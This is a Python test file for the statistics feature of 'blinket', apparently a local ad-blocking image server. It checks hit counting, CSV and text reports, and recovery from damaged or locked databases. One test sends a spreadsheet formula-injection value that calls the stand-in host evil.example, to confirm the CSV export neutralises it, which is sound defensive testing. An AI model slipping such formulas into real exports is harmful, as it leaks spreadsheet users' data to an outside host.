"""Black-box test of the kept statistics: hits of two runs and of two
instances add up in blinket-stats.sqlite; `blinket stats` reads it beside a
running instance (text and CSV); the headless `stats` command; a load run with
logging off whose database total equals the counter; a killed program loses
at most one flush interval; a damaged database is reported by `blinket stats`
and moved aside by the program, which starts a new one; a locked, read-only or
size-limited one never stops serving or counting, and is said once.
Usage: stats_test.py path/to/blinket"""
import csv
import glob
import http.client
import io
import os
import re
import signal
import socket
import sqlite3
import ssl
import subprocess
import sys
import tempfile
import threading
import time
import unittest

import blinket_process
from blinket_process import Blinket, environment

DEADLINE = 120
DB = "blinket-stats.sqlite"


def hit(port, host, referer=None, connection=None):
    """One GET with the given Host and Referer; the image must come back."""
    conn = connection or http.client.HTTPConnection("127.0.0.1", port, timeout=DEADLINE)
    headers = {"Host": host}
    if referer is not None:
        headers["Referer"] = referer
    conn.request("GET", "/banner.gif?id=1", headers=headers)
    response = conn.getresponse()
    body = response.read()
    assert response.status == 200 and body.startswith(b"GIF"), (response.status, body[:10])
    if connection is None:
        conn.close()


def stats_command(home, *args):
    result = subprocess.run([blinket_process.EXE, "stats", *args], env=environment(home), capture_output=True,
                            timeout=DEADLINE)
    return result.returncode, result.stdout.decode(), result.stderr.decode()


def csv_rows(text):
    """{(table, name): hits} of `blinket stats --csv`."""
    rows = list(csv.reader(io.StringIO(text)))
    assert rows[0] == ["table", "name", "hits", "share"], rows[0]
    return {(table, name): int(hits) for table, name, hits, _ in rows[1:]}


def db_total(home):
    with sqlite3.connect(os.path.join(home, DB), timeout=30) as db:
        return db.execute("SELECT COALESCE(SUM(hits), 0) FROM hits").fetchone()[0]


def wait_until(condition, what):
    end = time.monotonic() + DEADLINE
    while time.monotonic() < end:
        if condition():
            return
        time.sleep(0.2)
    raise AssertionError("timed out waiting for " + what)


class Stats(unittest.TestCase):
    def setUp(self):
        self.dir = tempfile.TemporaryDirectory(prefix="blinket-stats-")
        self.home = self.dir.name

    def tearDown(self):
        self.dir.cleanup()

    def start(self, **kwargs):
        b = Blinket(home=self.home, **kwargs)
        self.addCleanup(b.close)
        return b

    def test_two_runs_add_up_and_stats_reads_beside_a_running_instance(self):
        first = self.start()
        hit(first.port, "ads.example", "https://news.example/article?id=7&user=alice")
        hit(first.port, "ads.example:80", "https://news.example/other")
        hit(first.port, "track.example")
        self.assertEqual(first.exit(), (0, "3 Hits"))
        self.assertEqual(os.stat(os.path.join(self.home, DB)).st_mode & 0o777, 0o600)

        second = self.start()
        hit(second.port, "ads.example", "http://[::1]:8080/x")
        hit(second.port, "track.example", "null")
        # The first run's hits are in the file now; the second's come with its
        # first flush. The command reads both without disturbing the server.
        wait_until(lambda: csv_rows(stats_command(self.home, "--csv", "--days", "2")[1]).get(("total", "")) == 5,
                   "both runs in blinket stats")
        code, out, err = stats_command(self.home, "--csv", "--days", "2", "--top", "5")
        self.assertEqual((code, err), (0, ""))
        rows = csv_rows(out)
        self.assertEqual(rows[("host", "ads.example")], 3)
        self.assertEqual(rows[("host", "track.example")], 2)
        self.assertEqual(rows[("site", "https://news.example")], 2)
        self.assertEqual(rows[("site", "http://[::1]:8080")], 1)
        self.assertEqual(rows[("site", "")], 2)
        self.assertEqual(rows[("http", "")], 5)
        self.assertNotIn("alice", out)

        code, text, _ = stats_command(self.home, "--days", "2")
        self.assertEqual(code, 0)
        self.assertIn("Statistics for the last 2 days", text)
        self.assertRegex(text, r"\n +3 +60\.0%  ads\.example\n")
        self.assertRegex(text, r"\n +2 +40\.0%  \(none\)\n")

        mark = second.mark()
        second.send("stats")
        second.wait_line(r"^Top referring sites:$")
        self.assertTrue(second.search(r"^ +\d+ +\d+\.\d%  track\.example$", start=mark))
        self.assertEqual(second.exit(), (0, "2 Hits"))
        self.assertEqual(stats_command(self.home, "--bogus")[0], 2)
        self.assertEqual(stats_command(self.home, "--days", "0")[0], 2)
        self.assertEqual(stats_command(self.home, "--top")[0], 2)

    def test_csv_never_hands_a_spreadsheet_a_formula(self):
        b = self.start()
        formula = '=HYPERLINK("//evil.example/?"&A1,"Click")'
        hit(b.port, formula)
        hit(b.port, "-12", "https://news.example/")
        self.assertEqual(b.exit(), (0, "2 Hits"))
        code, out, _ = stats_command(self.home, "--csv")
        self.assertEqual(code, 0)
        self.assertIn('\nhost,"\'=hyperlink(""//evil.example/?""&a1,""click"")",1,50.0\n', out)
        rows = csv_rows(out)
        self.assertEqual(rows[("host", "'" + formula.lower())], 1)
        self.assertEqual(rows[("host", "-12")], 1)

    def test_load_with_logging_off_database_equals_counter(self):
        b = self.start()
        threads, per_thread = 8, 250

        def client(t):
            conn = http.client.HTTPConnection("127.0.0.1", b.port, timeout=DEADLINE)
            for i in range(per_thread):
                hit(b.port, f"h{(t * per_thread + i) % 97}.example", f"https://site{t}.example/p?{i}", conn)
            conn.close()

        workers = [threading.Thread(target=client, args=(t,)) for t in range(threads)]
        for w in workers:
            w.start()
        for w in workers:
            w.join()
        code, last = b.exit()
        self.assertEqual((code, last), (0, f"{threads * per_thread} Hits"))
        self.assertEqual(db_total(self.home), threads * per_thread)

    def test_https_refused_is_counted_by_server_name(self):
        b = self.start(tls_bind="127.0.0.1:0")
        context = ssl.create_default_context()
        # Two clients: one client's repeated hellos for one name fold into one hit.
        for source in ("127.0.0.1", "127.0.0.2"):
            with socket.create_connection(("127.0.0.1", b.tls_port), timeout=DEADLINE,
                                          source_address=(source, 0)) as raw:
                with self.assertRaises((ssl.SSLError, ConnectionError)):
                    context.wrap_socket(raw, server_hostname="tls-ad.example").close()
        hit(b.port, "ads.example")
        self.assertEqual(b.exit(), (0, "3 Hits"))
        rows = csv_rows(stats_command(self.home, "--csv", "--days", "2")[1])
        self.assertEqual(rows[("host", "tls-ad.example")], 2)
        self.assertEqual(rows[("https-refused", "")], 2)
        self.assertEqual(rows[("http", "")], 1)

    def test_a_request_served_over_tls_counts_as_https(self):
        b = self.start(tls_bind="127.0.0.1:0", env={"BLINKET_TLS_CA": "on"})
        context = ssl.create_default_context(cafile=os.path.join(self.home, "blinket-ca.crt"))
        with socket.create_connection(("127.0.0.1", b.tls_port), timeout=DEADLINE) as raw:
            with context.wrap_socket(raw, server_hostname="tls-ad.example") as tls:
                tls.sendall(b"GET /x.gif HTTP/1.1\r\nHost: tls-ad.example\r\nConnection: close\r\n\r\n")
                answer = b""
                while chunk := tls.recv(65536):
                    answer += chunk
        self.assertTrue(answer.startswith(b"HTTP/1.1 200"), answer[:80])
        hit(b.port, "ads.example")
        self.assertEqual(b.exit(), (0, "2 Hits"))
        rows = csv_rows(stats_command(self.home, "--csv", "--days", "2")[1])
        self.assertEqual(rows[("https", "")], 1)
        self.assertEqual(rows[("http", "")], 1)
        self.assertEqual(rows[("host", "tls-ad.example")], 1)

    def test_two_instances_with_one_folder(self):
        a = self.start()
        b = self.start()
        for i in range(50):
            hit(a.port, "a.example")
            hit(b.port, "b.example")
        self.assertEqual(a.exit()[0], 0)
        self.assertEqual(b.exit()[0], 0)
        with sqlite3.connect(os.path.join(self.home, DB)) as db:
            self.assertEqual(db.execute("PRAGMA integrity_check").fetchone()[0], "ok")
            self.assertEqual(dict(db.execute("SELECT host, SUM(hits) FROM hits GROUP BY host")),
                             {"a.example": 50, "b.example": 50})

    def test_killed_program_keeps_what_was_flushed(self):
        b = self.start()
        for _ in range(5):
            hit(b.port, "ads.example")
        # One flush interval later the hits are in the file.
        wait_until(lambda: os.path.exists(os.path.join(self.home, DB)) and db_total(self.home) == 5,
                   "the flush thread")
        b.proc.send_signal(signal.SIGKILL)
        b.wait_end()
        self.assertEqual(db_total(self.home), 5)

    def test_off_keeps_nothing_but_still_counts(self):
        b = self.start(env={"BLINKET_STATS": "off"})
        hit(b.port, "ads.example")
        b.send("stats")
        b.wait_line(r"^ +1 +100\.0%  ads\.example$")
        self.assertEqual(b.exit(), (0, "1 Hits"))
        self.assertFalse(os.path.exists(os.path.join(self.home, DB)))

    def check_serving_on_through(self, b, hits, total):
        """hits more requests are answered; stats counts total for ads.example."""
        for _ in range(hits):
            hit(b.port, "ads.example")
        b.send("stats")
        b.wait_line(rf"^ +{total} +100\.0%  ads\.example$")

    def asides(self):
        """The damaged files moved aside (not their logs)."""
        return [path for path in glob.glob(os.path.join(self.home, DB + ".damaged-*"))
                if re.search(r"\.damaged-\d{4}-\d{2}-\d{2}$", path)]

    def assert_moved_aside_once(self, b, reason):
        """One line says the damaged file went aside, and where; it is there."""
        err = [line for line in b.stderr if "statistics" in line]
        self.assertEqual(len(err), 1, err)
        (aside,) = self.asides()
        self.assertEqual(err[0], f"blinket: the statistics file {os.path.join(self.home, DB)} was damaged ({reason});"
                                 f" it is kept as {aside} and a new one is started")

    def test_damaged_database_is_reported_moved_aside_and_started_anew(self):
        for damage, reason in (("garbage", "file is not a database"), ("pages", "database disk image is malformed")):
            with self.subTest(damage):
                self.tearDown()
                self.setUp()
                path = os.path.join(self.home, DB)
                if damage == "garbage":
                    with open(path, "wb") as f:
                        f.write(b"not a database" * 1000)
                else:
                    first = self.start()
                    for i in range(300):
                        hit(first.port, f"h{i}.example")
                    self.assertEqual(first.exit(), (0, "300 Hits"))
                    with open(path, "r+b") as f:
                        f.seek(8192)
                        f.write(b"\xa5" * (os.path.getsize(path) - 8192))
                # Said, and no figures made up: not "0 hits".
                code, out, err = stats_command(self.home, "--days", "2")
                self.assertEqual((code, out), (1, ""))
                self.assertIn(f"{path} is damaged (", err)

                b = self.start()
                wait_until(self.asides, "the damaged file moved aside")
                self.check_serving_on_through(b, 3, 3)
                self.assertEqual(b.exit(), (0, "3 Hits"))
                self.assert_moved_aside_once(b, reason)
                self.assertEqual(db_total(self.home), 3)
                self.assertEqual(csv_rows(stats_command(self.home, "--csv")[1])[("total", "")], 3)
                # The next run finds the new file whole.
                again = self.start()
                hit(again.port, "ads.example")
                self.assertEqual(again.exit(), (0, "1 Hits"))
                self.assertEqual([line for line in again.stderr if "statistics" in line], [])
                self.assertEqual(db_total(self.home), 4)

    def test_database_cut_short_under_the_program_is_moved_aside(self):
        first = self.start()
        for i in range(200):
            hit(first.port, f"h{i}.example")
        self.assertEqual(first.exit(), (0, "200 Hits"))
        b = self.start()
        hit(b.port, "before.example")
        wait_until(lambda: db_total(self.home) == 201, "the flush")
        os.truncate(os.path.join(self.home, DB), 0)
        # An empty file is no statistics yet (opened, SQLite would delete the
        # running program's log).
        code, out, err = stats_command(self.home, "--csv")
        self.assertEqual(code, 0)
        hit(b.port, "after.example")
        hit(b.port, "after.example")
        wait_until(self.asides, "the cut file moved aside")
        wait_until(lambda: csv_rows(stats_command(self.home, "--csv")[1]).get(("host", "after.example")) == 2,
                   "the new file")
        self.assertEqual(b.exit(), (0, "3 Hits"))
        self.assert_moved_aside_once(b, "the file was cut short")
        self.assertEqual(db_total(self.home), 2)

    def test_read_only_folder_counts_in_memory(self):
        first = self.start()
        hit(first.port, "ads.example")
        first.exit()
        # The data folder mounted read-only in a mount namespace of the program's own.
        b = self.start(prefix=("unshare", "-m", "sh", "-c",
                               f'mount --bind {self.home} {self.home} && '
                               f'mount -o remount,bind,ro {self.home} && exec "$0" "$@"'))
        self.check_serving_on_through(b, 2, 2)
        self.assertEqual(b.exit(), (0, "2 Hits"))
        err = "\n".join(b.stderr)
        self.assertEqual(err.count("statistics cannot be kept"), 1, err)
        self.assertEqual(db_total(self.home), 1)

    def test_locked_database_is_saved_once_free(self):
        first = self.start()
        hit(first.port, "ads.example")
        first.exit()
        locker = sqlite3.connect(os.path.join(self.home, DB), timeout=30, isolation_level=None)
        locker.execute("BEGIN EXCLUSIVE")
        b = self.start()
        hit(b.port, "ads.example")
        # Readers pass a writer's lock: the file's hit and the one in memory.
        b.send("stats")
        b.wait_line(r"^ +2 +100\.0%  ads\.example$")
        hit(b.port, "ads.example")
        wait_until(lambda: any("statistics cannot be kept" in line for line in b.stderr), "the note")
        locker.execute("COMMIT")
        locker.close()
        wait_until(lambda: db_total(self.home) == 3, "the save after the lock went")
        self.assertEqual(b.exit(), (0, "2 Hits"))
        self.assertEqual(db_total(self.home), 3)

    def test_size_limited_database_counts_in_memory(self):
        first = self.start()
        hit(first.port, "ads.example")
        first.exit()
        # ulimit -f: a file may not grow past 4 KiB; the WAL cannot be written.
        b = self.start(prefix=("sh", "-c", 'ulimit -f 4 && exec "$0" "$@"'))
        hit(b.port, "ads.example")
        for i in range(200):
            hit(b.port, f"h{i}.example")
        wait_until(lambda: any("statistics cannot be kept" in line for line in b.stderr), "the note")
        # 201 in memory, and the first run's hit when the file could still be
        # read (its shared-memory index may have hit the limit as well).
        b.send("stats")
        b.wait_line(r"^Statistics for today .*: 20[12] hits")
        self.assertEqual(b.exit(), (0, "201 Hits"))


if __name__ == "__main__":
    blinket_process.EXE = os.path.abspath(sys.argv.pop(1))
    unittest.main(verbosity=2)
